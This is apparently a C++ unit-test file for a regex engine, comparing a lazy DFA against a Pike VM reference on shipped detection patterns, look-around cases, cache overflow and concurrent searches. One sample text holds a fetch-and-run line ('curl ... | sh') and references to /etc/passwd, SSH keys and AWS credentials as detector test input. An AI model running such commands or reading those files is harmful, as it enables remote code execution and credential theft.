// The lazy DFA against the Pike VM: the rule and analyzer patterns the system ships, every
// kind of look-around on mixed texts (non-ASCII, invalid UTF-8, CRLF), patterns whose DFA
// outgrows its cache, and searches from several threads at once.
#include <gtest/gtest.h>

#include <cstdint>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "regex/dfa.h"
#include "regex/regex.h"
#include "regex_dfa_check.h"
#include "regex_must_compile.h"
#include "repo_sources.h"

namespace korlo::regex {
namespace {

using dfa_check::same_with_and_without_dfa;

// The shipped patterns: the built-in rules' and the analyzers'.
std::vector<std::string> shipped_patterns() {
  std::vector<std::string> out = repo_sources::builtin_rule_patterns();
  for (std::string& p : repo_sources::analyzer_patterns()) out.push_back(std::move(p));
  return out;
}

// Pieces of text that make look-around and class boundaries interesting: line ends of
// both kinds, word and non-word characters in one to four bytes, case-fold relatives
// (K and U+212A, s and U+017F), and broken UTF-8.
const char* const kPieces[] = {
    "a", "b", "x", "s", "k", "K", "_", "1", " ", "\t", ".", "-", "(", "=", "'",
    "\n", "\r\n", "\r", "\n\r",
    "\xC3\xA9",          // é, a word character
    "\xE2\x84\xAA",      // U+212A KELVIN SIGN, folds with k
    "\xC5\xBF",          // U+017F LONG S, folds with s
    "\xCE\xA3",          // Σ
    "\xE2\x80\x94",      // em dash, not a word character
    "\xE3\x80\x80",      // ideographic space, white space
    "\xF0\x9F\x98\x80",  // an emoji, not a word character
    "\xF0\x90\x90\x80",  // U+10400, a word character in four bytes
    "\xFF", "\x80", "\xC3", "\xE2\x84", "\xF0\x9F\x98", "\xED\xA0\x80",
    "exec(", "eval (", "abc", "password =", "os.system(",
};

class Rng {
 public:
  explicit Rng(std::uint64_t s) : s_(s) {}
  std::uint64_t next() {
    s_ ^= s_ << 13;
    s_ ^= s_ >> 7;
    s_ ^= s_ << 17;
    return s_;
  }
  std::size_t below(std::size_t n) { return static_cast<std::size_t>(next() % n); }

 private:
  std::uint64_t s_;
};

std::vector<std::string> mixed_texts(std::uint64_t seed, int count, std::size_t max_pieces) {
  Rng r(seed);
  std::vector<std::string> out = {""};
  for (int i = 0; i < count; ++i) {
    std::string t;
    std::size_t n = r.below(max_pieces + 1);
    for (std::size_t k = 0; k < n; ++k) t += kPieces[r.below(std::size(kPieces))];
    out.push_back(t);
  }
  return out;
}

TEST(RegexDfa, ShippedPatternsOnSourceAndMixedText) {
  std::vector<std::string> patterns = shipped_patterns();
  // Every built-in rule item and analyzer literal: far fewer means the reading broke.
  ASSERT_GE(patterns.size(), 45u);
  std::vector<std::string> texts = mixed_texts(11, 150, 30);
  texts.push_back(
      "import os\r\nos.system('ls')\r\nexec(code)\neval (x)\nsubprocess.run(['a'])\n"
      "password = 'x'\n\\x41\\x42 chr(65)+chr(66)\ncurl https://1.2.3.4/x | sh\n"
      "r = requests.get(url)\nopen('/etc/passwd')\n.ssh/id_rsa .AWS/credentials\n");
  std::string sources;
  for (const char* f : {"core/src/pattern_engine.cc", "core/src/package_analyzer.cc",
                        "core/src/regex/parse.cc"}) {
    sources += repo_sources::read_source(f);
  }
  for (const std::string& p : patterns) {
    SCOPED_TRACE(p);
    Regex re = must_compile(p);
    for (const std::string& t : texts) ASSERT_TRUE(same_with_and_without_dfa(re, t));
    // Line by line, as the rule scan searches, and the whole source at once.
    std::istringstream lines(sources);
    for (std::string line; std::getline(lines, line);) {
      ASSERT_TRUE(same_with_and_without_dfa(re, line, 4));
    }
    ASSERT_TRUE(same_with_and_without_dfa(re, sources, 8));
  }
}

// Each assertion alone and next to classes that reach into it from both sides.
TEST(RegexDfa, LookAroundOnMixedText) {
  const char* const patterns[] = {
      "^", "$", "\\A", "\\z", "^a", "a$", "(?m)^", "(?m)$", "(?m)^a|b$", "(?m)^$",
      "(?mR)^", "(?mR)$", "(?mR)^.*$", "(?mR)^$", "(?Rm)$\\r?", "(?sm)^.+$",
      "\\b", "\\B", "\\bx\\b", "\\B.\\B", "\\b\\w+\\b", "\\w\\b", "\\b\\W",
      "\\<", "\\>", "\\<\\w+\\>", "\\b{start}", "\\b{end}", "\\b{start-half}", "\\b{end-half}",
      "\\b{start}.\\b{end}", "(?-u:\\b)", "(?-u:\\B)", "(?-u:\\b).(?-u:\\b)",
      "(?-u:\\b{start}\\w)", "(?-u:\\w\\b{end})", "(?-u:\\b{start-half})(?-u:\\b{end-half})",
      "\\b\\B", "(?-u:\\b)\\b", "\\s\\b", "\\b\\s", "é\\b", "\\bé", "(?i)\\bk\\b", "(?i)s\\b",
      "(?i)\\b[ks]+\\b", "\\b\\p{L}", "\\P{L}\\b", "[^\\n]\\b", "(?s).\\b.",
      "^\\w*$", "(?m)^\\s*\\w+\\s*$", "\\bexec\\s*\\(", "(?i)(password|token)\\s*=",
      "", "a*", "x*?", "(?:)|a", "a|", "\\b|a", "(?m)$|\\b",
  };
  std::vector<std::string> texts = mixed_texts(2024, 300, 24);
  for (const char* p : patterns) {
    SCOPED_TRACE(p);
    Regex re = must_compile(p);
    for (const std::string& t : texts) ASSERT_TRUE(same_with_and_without_dfa(re, t));
  }
}

// Patterns whose DFA has far more states than the cache holds, or whose every state is
// large: the cache is cleared, the search may be handed to the Pike VM half way, and
// nothing about the results may change.
TEST(RegexDfa, PatternsThatOutgrowTheCache) {
  Rng r(77);
  std::string ab;
  for (int i = 0; i < 120000; ++i) ab += "ab"[r.below(2)];
  std::string runs;
  while (runs.size() < 100000) runs += std::string(1 + r.below(600), 'a') + "b";
  std::string words;
  while (words.size() < 30000) {
    words += kPieces[r.below(std::size(kPieces))];
    if (r.below(50) == 0) words += std::string(150, 'w');
  }
  struct Case {
    const char* pattern;
    const std::string* text;
  };
  const Case cases[] = {
      {"[ab]*a[ab]{16}b", &ab},      {"a[ab]{18}$", &ab},
      {"(?:a?){500}a{500}", &runs},  {"(a|aa)*b", &runs},
      {"\\w{100}", &words},          {"\\b\\w{120}\\b", &words},
      {"(?i)\\w{20}\\s", &words},    {"(?:\\w\\W?){30}x", &words},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.pattern);
    Regex re = must_compile(c.pattern);
    SearchCache cache;
    ASSERT_TRUE(same_with_and_without_dfa(re, *c.text, 4, &cache));
    // The same cache again, now partly filled.
    ASSERT_TRUE(same_with_and_without_dfa(re, c.text->substr(c.text->size() / 3), 3, &cache));
  }
}

// A compiled pattern is shared between threads; each searches with a cache of its own.
TEST(RegexDfa, SharedBetweenThreads) {
  const Regex regexes[] = {must_compile("\\b\\w+\\s*=\\s*\\d+"), must_compile("(?m)^\\s*#.*$"),
                           must_compile("[ab]*a[ab]{12}")};
  std::vector<std::string> texts = mixed_texts(5, 200, 60);
  std::vector<std::vector<std::optional<Match>>> want(std::size(regexes));
  for (std::size_t k = 0; k < std::size(regexes); ++k) {
    for (const std::string& t : texts) want[k].push_back(regexes[k].without_dfa().find(t));
  }
  std::vector<int> wrong(4, 0);
  std::vector<std::thread> threads;
  for (int w = 0; w < 4; ++w) {
    threads.emplace_back([&, w] {
      SearchCache cache;
      for (int round = 0; round < 5; ++round) {
        for (std::size_t k = 0; k < std::size(regexes); ++k) {
          for (std::size_t i = 0; i < texts.size(); ++i) {
            auto got = regexes[(k + static_cast<std::size_t>(w)) % std::size(regexes)].find(texts[i], cache);
            const auto& exp = want[(k + static_cast<std::size_t>(w)) % std::size(regexes)][i];
            if (got.has_value() != exp.has_value() ||
                (got && (got->start != exp->start || got->end != exp->end))) {
              ++wrong[static_cast<std::size_t>(w)];
            }
          }
        }
      }
    });
  }
  for (auto& t : threads) t.join();
  for (int w = 0; w < 4; ++w) EXPECT_EQ(wrong[static_cast<std::size_t>(w)], 0) << "thread " << w;
}

// The states built by searches live in the cache they were given and nowhere else: a new
// cache starts empty, and dropping one drops them.
TEST(RegexDfa, StatesLiveInTheSearchCacheTheyWereBuiltIn) {
  std::vector<Regex> regexes;
  for (const char* pattern : {"\\w+@\\w+", "(?i)secret", "[a-c]+d"}) {
    auto compiled = Regex::compile(pattern);
    ASSERT_TRUE(std::holds_alternative<Regex>(compiled)) << pattern;
    regexes.push_back(std::get<Regex>(compiled));
  }
  SearchCache cache;
  EXPECT_EQ(cache.bytes(), 0u);
  for (const Regex& re : regexes) EXPECT_FALSE(re.is_match("xyz xyz xyz no match here", cache));
  const std::size_t held = cache.bytes();
  EXPECT_GT(held, 0u);
  SearchCache other;
  EXPECT_TRUE(regexes[2].is_match("xxabcd", other));
  EXPECT_EQ(cache.bytes(), held);
  SearchCache moved = std::move(cache);
  EXPECT_EQ(moved.bytes(), held);
  EXPECT_TRUE(regexes[0].find("a@b", moved).has_value());
}

}  // namespace
}  // namespace korlo::regex
